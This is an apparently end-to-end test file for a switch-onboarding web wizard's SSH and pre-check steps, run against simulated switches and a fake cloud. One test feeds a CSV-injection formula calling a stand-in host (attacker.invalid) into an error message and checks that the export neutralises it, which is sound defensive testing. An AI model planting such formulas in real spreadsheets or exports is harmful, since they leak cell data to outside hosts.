// The SSH and pre-check steps over the real service, simulated switches on their own loopback addresses and the
// fake cloud: the happy road to "Ready for onboarding", the failures with their texts, stop, retries and exports.
import { afterEach, describe, expect, it } from 'vitest';
import { STOPPED_MESSAGE as STOPPED } from '../../api/utils/deviceConnection';
import { createHold } from '../hold';
import { FAILING_CONFIGS, MODEL, NPE_REJECTS } from '../switch/fixtures/checks';
import { runningConfigPatterns } from '../switch/fixtures/runningConfig';
import { startSimSwitch, type SimSwitch, type SimSwitchOptions } from '../switch/simSwitch';
import { pageHarness, VALID_KEY, type TPageRun } from './harness';
import {
  address,
  allFinished,
  chooseOrganization,
  expectNoSecretsBeyondPing,
  footer,
  openWizard,
  row,
  settled,
  statusOf,
  statusText,
  toSshStep,
  toolbarText,
  typeAddresses,
  typeCredentials,
} from './organizationToChecksDriver';
import { openedDialog, pressInDialog } from './overlay';
import { relayWebsocket } from './websocketRelay';
import { until } from '../service/harness';
import { waitMs } from '../waits';

const h = pageHarness();
const started: SimSwitch[] = [];
afterEach(async () => {
  await Promise.all(started.splice(0).map((s) => s.close()));
});

/** One switch per entry, on 127.0.0.<base + i>, each with its own behaviour. */
async function switchesAt(base: number, behaviours: SimSwitchOptions[]): Promise<SimSwitch[]> {
  const list = await Promise.all(
    behaviours.map((b, i) => startSimSwitch({ host: `127.0.0.${base + i}`, ...b })),
  );
  started.push(...list);
  return list;
}

describe('the SSH and pre-check steps', () => {
  it('take three good switches to "Ready for onboarding", sending the passwords only with the log-in', async () => {
    const sws = await switchesAt(2, [{}, {}, {}]);
    const run = await toSshStep(h, sws, {
      username: 'admin',
      password: 'admin',
      enablePassword: 'en-secret',
    });
    const { page } = run;
    expect(await toolbarText(page)).toBe('3 Devices ready to connect over SSH');
    await h.shot(run, 'ssh-ready');
    await page.getByRole('button', { name: 'Start SSH authentication' }).click();
    await allFinished(page);
    await settled(page);
    for (const sw of sws) expect(await statusText(page, address(sw))).toBe('Succesful SSH connection');
    expect(await toolbarText(page)).toBe('3 Devices succesfully connected over SSH');
    await h.shot(run, 'ssh-all-connected');

    const pings = run.frames.sent('device/ping').map(([payload]) => payload as Record<string, unknown>);
    expect(pings).toHaveLength(3);
    expect(pings.map((p) => `${p.ip}:${p.port}`).sort()).toEqual(sws.map(address).sort());
    for (const ping of pings) {
      expect(ping).toMatchObject({
        orgId: '100200',
        username: 'admin',
        password: 'admin',
        enablePassword: 'en-secret',
      });
      // The nested record is the switch's own: the passwords travel once.
      expect(ping.device).toMatchObject({ id: ping.id, ip: ping.ip, port: ping.port });
      expect(ping.device).not.toHaveProperty('password');
      expect(ping.device).not.toHaveProperty('enablePassword');
    }

    expect(await footer(page).primary.innerText()).toBe('Next');
    expect(await footer(page).tertiary.count()).toBe(0);
    await footer(page).primary.click();
    await page.getByRole('heading', { name: 'Pre-check configurations' }).waitFor();
    expect(await toolbarText(page)).toBe('3 Devices ready to start pre-check');
    expect(await page.locator('.requirements .fxk-collapse-panel').count()).toBe(1);
    await h.shot(run, 'precheck-ready');
    await page.getByRole('button', { name: 'Start pre-check' }).click();
    await allFinished(page);
    await settled(page);
    await h.shot(run, 'precheck-all-ready');
    const ids = pings.map((p) => p.id);
    for (const sw of sws) {
      expect(await statusText(page, address(sw))).toBe('Ready for onboarding');
      const cells = await row(page, address(sw)).locator('td').allInnerTexts();
      expect(cells.slice(2, 4)).toEqual([MODEL, sw.serial]);
    }
    // Only the identifier travels after the log-in; eligibility is followed by the configuration at once.
    const byId = (a: unknown, b: unknown) =>
      String((a as { id: string }).id).localeCompare((b as { id: string }).id);
    const onlyIds = ids.sort().map((id) => ({ id }));
    expect(
      run.frames
        .sent('device/precheck')
        .map(([p]) => p)
        .sort(byId),
    ).toEqual(onlyIds);
    expect(
      run.frames
        .sent('device/config')
        .map(([p]) => p)
        .sort(byId),
    ).toEqual(onlyIds);
    expectNoSecretsBeyondPing(run, ['en-secret', '"admin"']);
    // Every device finished: the requirement list has closed.
    await page.locator('.requirements .fxk-collapse-panel').waitFor({ state: 'detached' });
    const events = run.callsTo('telemetry.trackEvent').filter(([c]) => String(c).startsWith('precheck-'));
    expect(events.filter(([c, , l]) => c === 'precheck-elg' && l === 'SUCCESS')).toHaveLength(3);
    expect(events.filter(([c, , l]) => c === 'precheck-cfg' && l === 'SUCCESS')).toHaveLength(3);
    expect(await footer(page).primary.innerText()).toBe('Next');
    expect(await footer(page).primary.isEnabled()).toBe(true);
  });
});

const CSV_HEADER = '\uFEFF"IP Address","Port","Timestamp","Error"';
const TIMESTAMP = '"\\d{1,2}/\\d{1,2}/\\d{4}, \\d{1,2}:\\d{2}:\\d{2}\\s?[AP]M"';
const quote = (text: string) => `"${text.replace(/[.*+?^${}()|[\]\\]/g, '\\$&').replace(/"/g, '""')}"`;

/** The exported file's rows, each checked field by field (timestamps by form). */
function expectCsv(text: string, rows: [ip: string, port: string, message: string][]) {
  const lines = text.split('\n');
  expect(lines[0]).toBe(CSV_HEADER);
  expect(lines.slice(1)).toHaveLength(rows.length);
  rows.forEach(([ip, port, message], i) => {
    expect(lines[i + 1]).toMatch(new RegExp(`^${quote(ip)},${quote(port)},${TIMESTAMP},${quote(message)}$`));
  });
}

async function download(page: import('playwright-core').Page, fileName: string): Promise<string> {
  const [file] = await Promise.all([
    page.waitForEvent('download'),
    page.getByText('Export errors as CSV').click(),
  ]);
  expect(file.suggestedFilename()).toBe(fileName);
  const stream = await file.createReadStream();
  const chunks: Buffer[] = [];
  for await (const chunk of stream) chunks.push(chunk as Buffer);
  return Buffer.concat(chunks).toString('utf8');
}

const CONNECTION_LOST =
  'The connection to the local service was lost before this device finished. Please try again.';
const AUTH_FAILED = 'Authentication failed: Confirm your username and password are correct then try again.';
const BAD_ENABLE = 'Bad enable password.';
const PRIVILEGE = 'Access denied: Users must have privilege-15 access to complete onboarding.';

describe('SSH failures', () => {
  it(
    'show their texts, offer the export, a retry and the continue without the failed switches',
    { timeout: 60_000 },
    async () => {
      const { closedPort } = await import('../switch/simSwitch');
      const [good, wrongPassword, badEnable, lowPrivilege] = await switchesAt(10, [
        {},
        { password: 'not-this-one' },
        { enablePassword: 'the-right-one' },
        { privilegeLevel: 1 },
      ]);
      const silent = { host: '127.0.0.14', port: await closedPort('127.0.0.14') };
      const run = await toSshStep(h, [good, wrongPassword, badEnable, lowPrivilege, silent], {
        enablePassword: 'wrong',
      });
      const { page } = run;
      await page.getByRole('button', { name: 'Start SSH authentication' }).click();
      await allFinished(page);
      await settled(page);
      await h.shot(run, 'ssh-failures');
      const refused = `connect ECONNREFUSED ${address(silent)}`;
      expect(await statusText(page, address(good))).toBe('Succesful SSH connection');
      expect(await statusText(page, address(wrongPassword))).toBe(AUTH_FAILED);
      expect(await statusText(page, address(badEnable))).toBe(BAD_ENABLE);
      expect(await statusText(page, address(lowPrivilege))).toBe(PRIVILEGE);
      expect(await statusText(page, address(silent))).toBe(refused);
      expect(await toolbarText(page)).toBe('1 Device succesfully connected over SSH');
      expect(await footer(page).primary.innerText()).toBe('Continue');
      expect(await footer(page).tertiary.innerText()).toBe('Retry all');
      // Failed rows drawn at the first visit are folded; a failed row unfolds into its log.
      await row(page, address(badEnable)).locator('.fxk-table-expand-icon').click();
      await page.locator('.ant-table-expanded-row', { hasText: BAD_ENABLE }).waitFor();

      const csv = await download(page, 'ssh-auth-errors.csv');
      expectCsv(csv, [
        [wrongPassword.host, String(wrongPassword.port), AUTH_FAILED],
        [badEnable.host, String(badEnable.port), BAD_ENABLE],
        [lowPrivilege.host, String(lowPrivilege.port), PRIVILEGE],
        [silent.host, String(silent.port), refused],
      ]);

      // A row's retry fails again: two error lines now, counted before the text.
      await row(page, address(wrongPassword)).getByText('Retry', { exact: true }).click();
      await page.waitForFunction(
        (ip) =>
          [...document.querySelectorAll('.device-check-table .ant-table-row')].some(
            (r) => r.textContent?.includes(ip) && r.textContent.includes('2 errors: '),
          ),
        address(wrongPassword),
      );
      expect(await statusText(page, address(wrongPassword))).toBe(`2 errors: ${AUTH_FAILED}`);
      expect(await toolbarText(page)).toBe('1 Device succesfully connected over SSH');
      expect(await page.getByRole('button', { name: /SSH authentication/ }).count()).toBe(0);

      await footer(page).primary.click();
      const dialog = await openedDialog(page, 'Continue with successful devices?');
      await settled(page);
      await h.shot(run, 'ssh-continue-dialog');
      await dialog.getByText('Some Kelvarin devices did not establish SSH connection. Retry').waitFor();
      await pressInDialog(page, 'Continue with successful devices?', 'Continue');
      await page.getByRole('heading', { name: 'Pre-check configurations' }).waitFor();
      // Only the switch that logged in goes on.
      expect(await page.locator('.device-check-table .ant-table-row').count()).toBe(1);
      expect(await toolbarText(page)).toBe('1 Device ready to start pre-check');
      expect(await footer(page).tertiary.count()).toBe(0);
      // Back: every switch, the failed ones included, is ready to be logged in to again.
      await footer(page).back.click();
      await page.getByRole('heading', { name: 'Establish SSH connection' }).waitFor();
      expect(await toolbarText(page)).toBe('5 Devices ready to connect over SSH');
      const texts = await page.locator('.device-check-table .device-status-text').allInnerTexts();
      expect(texts.map((t) => t.trim())).toEqual(Array(5).fill('Not started'));
      expect(await page.getByRole('button', { name: 'Start SSH authentication' }).isEnabled()).toBe(true);
    },
  );
});

describe('a stop during the SSH log-in', () => {
  it('asks first, then sends one disconnect naming every switch not connected and shows the step checked', async () => {
    // The slow switch answers its log-in only once the test has stopped.
    const login = createHold();
    const [quick, slow] = await switchesAt(30, [{}, { loginHold: login }]);
    const run = await toSshStep(h, [quick, slow]);
    const { page } = run;
    await page.getByRole('button', { name: 'Start SSH authentication' }).click();
    await row(page, address(quick)).locator('.device-status[data-state="SUCCESS"]').waitFor();
    await login.reached;
    const DIALOG = 'Stop SSH authentication?';
    const dialog = page.locator('.ant-modal', { hasText: DIALOG });
    await page.getByRole('button', { name: 'Stop SSH authentication' }).click();
    await openedDialog(page, DIALOG);
    await settled(page);
    await h.shot(run, 'ssh-stop-dialog');
    // Dismiss only closes it.
    await pressInDialog(page, DIALOG, 'Dismiss');
    await dialog.waitFor({ state: 'hidden' });
    expect(run.frames.sent('device/disconnect')).toHaveLength(0);
    await page.getByRole('button', { name: 'Stop SSH authentication' }).click();
    await pressInDialog(page, DIALOG, 'Stop SSH authentication');
    const [ids] = (await run.waitForFrame('sent', 'device/disconnect')).args as [string[]];
    login.release();
    await dialog.waitFor({ state: 'hidden' });
    const slowId = (run.frames.sent('device/ping') as [{ id: string; ip: string }][]).find(
      ([p]) => p.ip === slow.host,
    )![0].id;
    expect(ids).toEqual([slowId]);
    // Checked: no Start and no Stop; the waiting switch ends when the service answers for it.
    expect(await page.getByRole('button', { name: /SSH authentication/ }).count()).toBe(0);
    // The service ends the log-in under way, whatever the switch answers after the stop.
    await allFinished(page);
    expect(await statusOf(page, address(slow)).getAttribute('data-state')).toBe('ERROR');
    expect(await statusText(page, address(slow))).toContain(STOPPED);
    expect(await page.getByRole('button', { name: /SSH authentication/ }).count()).toBe(0);
    await settled(page);
    await h.shot(run, 'ssh-stopped');
    expect(run.frames.sent('device/disconnect')).toHaveLength(1);
  });
});

describe('pre-check failures', () => {
  it('show the eligibility and configuration reasons, track them, export them and continue with the rest', async () => {
    const [good, npe, vtyFull] = await switchesAt(40, [
      {},
      { commands: { 'show crypto entropy status': NPE_REJECTS } },
      { patterns: runningConfigPatterns(FAILING_CONFIGS.vtyFull) },
    ]);
    const run = await toSshStep(h, [good, npe, vtyFull]);
    const { page } = run;
    await page.getByRole('button', { name: 'Start SSH authentication' }).click();
    await allFinished(page);
    await footer(page).primary.click();
    await page.getByRole('heading', { name: 'Pre-check configurations' }).waitFor();
    await page.getByRole('button', { name: 'Start pre-check' }).click();
    await allFinished(page);
    await settled(page);
    await h.shot(run, 'precheck-failures');
    const ids = Object.fromEntries(
      (run.frames.sent('device/ping') as [{ id: string; ip: string }][]).map(([p]) => [p.ip, p.id]),
    );
    const npeText = 'NPE (No Payload Encryption) images are not supported.';
    const vtyText = await statusText(page, address(vtyFull));
    expect(await statusText(page, address(good))).toBe('Ready for onboarding');
    expect(await statusText(page, address(npe))).toBe(npeText);
    expect(vtyText).toMatch(/^ERROR: Device VTY does not have any empty slots\./);
    // Long reasons wrap: none is cut short.
    const cut = await page
      .locator('.device-check-table .device-status-text .cellTableContent')
      .evaluateAll((cells) =>
        cells.filter((c) => c.scrollWidth > c.clientWidth + 1).map((c) => c.textContent),
      );
    expect(cut).toEqual([]);
    // Configuration was asked only of the switches found eligible.
    expect(
      run.frames
        .sent('device/config')
        .map(([p]) => (p as { id: string }).id)
        .sort(),
    ).toEqual([ids[good.host], ids[vtyFull.host]].sort());
    const events = run.callsTo('telemetry.trackEvent').filter(([c]) => String(c).startsWith('precheck-'));
    expect(events).toContainEqual(['precheck-elg', ids[npe.host], npeText, null, null]);
    expect(events).toContainEqual(['precheck-cfg', ids[vtyFull.host], vtyText, null, null]);
    expect(events).toContainEqual(['precheck-cfg', ids[good.host], 'SUCCESS', null, null]);

    const csv = await download(page, 'pre-check-errors.csv');
    expectCsv(csv, [
      [npe.host, String(npe.port), `Device is not eligible for onboarding: ${npeText}`],
      [vtyFull.host, String(vtyFull.port), vtyText],
    ]);
    expect(await footer(page).primary.innerText()).toBe('Continue');
    await footer(page).primary.click();
    const dialog = await openedDialog(page, 'Continue with successful devices?');
    await dialog.getByText('Some Kelvarin devices failed the pre-check. Retry').waitFor();
    await settled(page);
    await h.shot(run, 'precheck-continue-dialog');
    await pressInDialog(page, 'Continue with successful devices?', 'Continue');
    await page.locator('.wizard .fxk-stepper-step-active', { hasText: 'Network Assignment' }).waitFor();
  });

  it('a row retry after a failed eligibility runs the eligibility checks again, never the configuration alone', async () => {
    const [sw] = await switchesAt(50, [{}]);
    const run = await toSshStep(h, [sw]);
    const { page } = run;
    await page.getByRole('button', { name: 'Start SSH authentication' }).click();
    await allFinished(page);
    await footer(page).primary.click();
    await page.getByRole('button', { name: 'Start pre-check' }).click();
    await allFinished(page);
    expect(await statusText(page, address(sw))).toBe('Ready for onboarding');
    // On to the network step and back: the switch has passed its configuration checks once.
    await footer(page).primary.click();
    await page.locator('.wizard .fxk-stepper-step-active', { hasText: 'Network Assignment' }).waitFor();
    await footer(page).back.click();
    await page.getByRole('button', { name: 'Start pre-check' }).waitFor();
    // Now the cloud refuses the switch: eligibility fails.
    h.cloud.on('import', {
      status: 400,
      body: [{ status: 'FAILURE', message: 'Device is claimed', udi: '' }],
    });
    await page.getByRole('button', { name: 'Start pre-check' }).click();
    await allFinished(page);
    expect(await statusOf(page, address(sw)).getAttribute('data-state')).toBe('ERROR');
    expect(run.frames.received('device/precheck/status').at(-1)).toMatchObject([{ result: 'failed' }]);
    const before = {
      precheck: run.frames.sent('device/precheck').length,
      config: run.frames.sent('device/config').length,
    };
    await row(page, address(sw)).getByText('Retry', { exact: true }).click();
    await page.waitForFunction(() =>
      document.querySelector('.device-check-table .device-status-text')?.textContent?.includes('2 errors'),
    );
    await page.waitForTimeout(300);
    expect(run.frames.sent('device/precheck').length).toBe(before.precheck + 1);
    expect(run.frames.sent('device/config').length).toBe(before.config);
    expect(await statusText(page, address(sw))).toBe(`2 errors: review requirements`);
    // The link opens the requirements the errors are read against.
    await page.locator('.requirements .fxk-collapse-panel').waitFor({ state: 'detached' });
    await row(page, address(sw)).getByText('requirements', { exact: true }).click();
    await page.locator('.requirements .fxk-collapse-panel').waitFor();
    await expect.poll(() => page.locator('.requirements').isVisible()).toBe(true);
    expect(await footer(page).primary.isDisabled()).toBe(true);
  });
});

/** The organization step's table, drawn again after the relay's reload. */
const organizationsDrawn = (run: TPageRun) =>
  run.page.locator('.organization-table .ant-table-row').first().waitFor();

/**
 * Two switches on 127.0.0.<base> and the next address, checked over the relay; the second answers its log-in
 * only once the test releases `login`. Resolves once the quick one has connected and the slow one waits.
 */
async function sshThroughRelay(base: number) {
  const login = createHold();
  const [quick, slow] = await switchesAt(base, [{}, { loginHold: login }]);
  const run = await openWizard(h);
  const relay = await relayWebsocket(run, organizationsDrawn);
  await chooseOrganization(run);
  await typeAddresses(run.page, [address(quick), address(slow)]);
  await typeCredentials(run.page);
  await footer(run.page).primary.click();
  await run.page.getByRole('button', { name: 'Start SSH authentication' }).click();
  await row(run.page, address(quick)).locator('.device-status[data-state="SUCCESS"]').waitFor();
  await login.reached;
  return { run, relay, quick, slow, login };
}

const bothConnected = (page: TPageRun['page']) =>
  page.waitForFunction(
    () => document.querySelectorAll('.device-check-table .device-status[data-state="SUCCESS"]').length === 2,
    null,
    { timeout: 20_000 },
  );

describe('the connection to the local service', () => {
  it('lost while switches wait, fails them with the reason; once it is back, their answers still arrive', async () => {
    const { run, relay, quick, slow, login } = await sshThroughRelay(60);
    const { page } = run;
    await relay.dropPage();
    await allFinished(page);
    expect(await statusText(page, address(slow))).toBe(CONNECTION_LOST);
    expect(await statusText(page, address(quick))).toBe('Succesful SSH connection');
    await settled(page);
    await h.shot(run, 'ssh-connection-lost');
    login.release();
    // The page's client connects again by itself, and the slow switch's answer, held by the service or sent
    // after the return, reaches its row without a new log-in.
    const pings = run.frames.sent('device/ping').length;
    await expect.poll(() => relay.joins.at(-1) === 'accepted' && relay.joins.length > 1).toBe(true);
    await bothConnected(page);
    expect(await statusText(page, address(slow))).toBe('Succesful SSH connection');
    expect(run.frames.sent('device/ping')).toHaveLength(pings);
    expect(await footer(page).primary.innerText()).toBe('Next');
  });

  it('refused on its reconnect, a Retry fails at once; once the service takes the page again, what it held arrives', async () => {
    const { run, relay, slow, login } = await sshThroughRelay(65);
    const { page } = run;
    // The cloud no longer takes the key, so the service refuses the page's reconnect.
    h.cloud.setValidKeys([]);
    await relay.dropPage();
    await allFinished(page);
    // The page tries again after its back-off, and is refused each time until the cloud takes the key.
    await expect.poll(() => relay.joins.slice(0, 2)).toEqual(['accepted', 'refused']);
    const pings = run.frames.sent('device/ping').length;

    await row(page, address(slow)).getByText('Retry', { exact: true }).click();
    // The retry's own failure: a second error line in the log, and nothing sent.
    await expect.poll(() => statusText(page, address(slow))).toBe(`2 errors: ${CONNECTION_LOST}`);
    expect(await statusOf(page, address(slow)).getAttribute('data-state')).toBe('ERROR');
    await expect.poll(() => footer(page).primary.isEnabled()).toBe(true);
    await footer(page).tertiary.click();
    await expect.poll(() => statusText(page, address(slow))).toBe(`3 errors: ${CONNECTION_LOST}`);
    expect(run.frames.sent('device/ping')).toHaveLength(pings);
    await settled(page);
    await h.shot(run, 'ssh-reconnect-refused-retry');

    // Taken again: the result the service held for the page (the slow switch finishes its log-in meanwhile)
    // reaches its row on the same socket, with no new log-in.
    login.release();
    await until('the slow switch logged in', () => slow.received.includes('show privilege'), waitMs());
    h.cloud.setValidKeys([VALID_KEY]);
    await expect.poll(() => relay.joins.at(-1)).toBe('accepted');
    await bothConnected(page);
    expect(await statusText(page, address(slow))).toBe('Succesful SSH connection');
    expect(run.frames.sent('device/ping')).toHaveLength(pings);
  });

  it('an error text a spreadsheet would run as a formula is shown as text and exported neutralised', async () => {
    const { closedPort } = await import('../switch/simSwitch');
    const [good] = await switchesAt(70, [{}]);
    const refused = { host: '127.0.0.71', port: await closedPort('127.0.0.71') };
    const formula = '=HYPERLINK("http://attacker.invalid/?"&A1,"Click")';
    const run = await openWizard(h);
    // The failure's own message reaches the page as the service got it; here it is one a spreadsheet would run.
    await relayWebsocket(run, organizationsDrawn, {
      rewrite: (frame) =>
        frame.startsWith('42["device/ping/error"')
          ? frame.replace(/"status":"[^"]*"/, `"status":${JSON.stringify(formula)}`)
          : frame,
    });
    await chooseOrganization(run);
    await typeAddresses(run.page, [address(good), address(refused)]);
    await typeCredentials(run.page);
    await footer(run.page).primary.click();
    const { page } = run;
    await page.getByRole('button', { name: 'Start SSH authentication' }).click();
    await allFinished(page);
    expect(await statusText(page, address(refused))).toBe(formula);
    const csv = await download(page, 'ssh-auth-errors.csv');
    expectCsv(csv, [[refused.host, String(refused.port), `'${formula}`]]);
    expect(csv).toContain(`"'=HYPERLINK(""http://attacker.invalid/?""&A1,""Click"")"`);
  });
});

describe('offline', () => {
  it('disables Start and the footer, while a row retry and the toolbar links stay usable', async () => {
    const { closedPort } = await import('../switch/simSwitch');
    const [good] = await switchesAt(80, [{}]);
    const refused = { host: '127.0.0.81', port: await closedPort('127.0.0.81') };
    const run = await toSshStep(h, [good, refused]);
    const { page } = run;
    const network = (online: boolean) =>
      page.evaluate((on) => window.dispatchEvent(new Event(on ? 'online' : 'offline')), online);
    const start = page.getByRole('button', { name: 'Start SSH authentication' });
    await network(false);
    await page.getByText('No internet connection').waitFor();
    expect(await start.isDisabled()).toBe(true);
    await network(true);
    await start.click();
    await allFinished(page);
    await network(false);
    await page.getByText('No internet connection').waitFor();
    expect(await footer(page).primary.isDisabled()).toBe(true);
    expect(await footer(page).tertiary.isDisabled()).toBe(true);
    expect(await footer(page).back.isDisabled()).toBe(true);
    await settled(page);
    await h.shot(run, 'ssh-offline');
    expect(await page.getByText('Export errors as CSV').isEnabled()).toBe(true);
    const pings = run.frames.sent('device/ping').length;
    await row(page, address(refused)).getByText('Retry', { exact: true }).click();
    await expect.poll(() => run.frames.sent('device/ping').length).toBe(pings + 1);
    await network(true);
    await page.getByText('No internet connection').waitFor({ state: 'detached' });
    await allFinished(page);
    expect(await footer(page).primary.isEnabled()).toBe(true);
  });
});
